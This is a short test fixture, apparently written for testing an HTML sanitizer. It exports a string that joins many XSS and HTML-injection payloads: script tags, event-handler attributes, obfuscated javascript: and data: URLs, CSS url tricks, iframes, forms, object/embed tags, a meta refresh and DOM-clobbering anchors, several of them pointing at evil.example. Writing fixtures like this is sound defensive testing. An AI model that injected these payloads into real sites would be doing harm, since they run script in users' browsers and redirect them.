// A server text that tries every way into the page at once, for the tests of whatever renders server HTML.
export const HOSTILE_HTML = [
  '<h3>条款</h3><p>正文<script>window.__pwned = 1</script></p>',
  '<img src="x" onerror="window.__pwned = 2">',
  '<img src="https://img.example/a.png" onload="window.__pwned = 3">',
  '<a href="javascript:window.__pwned = 4">点我</a>',
  '<a href="JaVaScRiPt&colon;alert(1)">点我2</a>',
  '<a href="data:text/html,<script>alert(1)</script>">数据</a>',
  '<p style="background:url(https://evil.example/t.png)">背景</p>',
  '<p style="background:u\\72l(https://evil.example/t.png)">转义</p>',
  '<iframe src="https://evil.example/"></iframe>',
  '<svg><a xlink:href="javascript:alert(1)"><text>svg</text></a></svg>',
  '<form action="https://evil.example/"><input name="x"><button>提交</button></form>',
  '<style>body{display:none}</style>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<a href="https://evil.example/" target="_blank" id="login" name="cookie">外链</a>',
].join('')
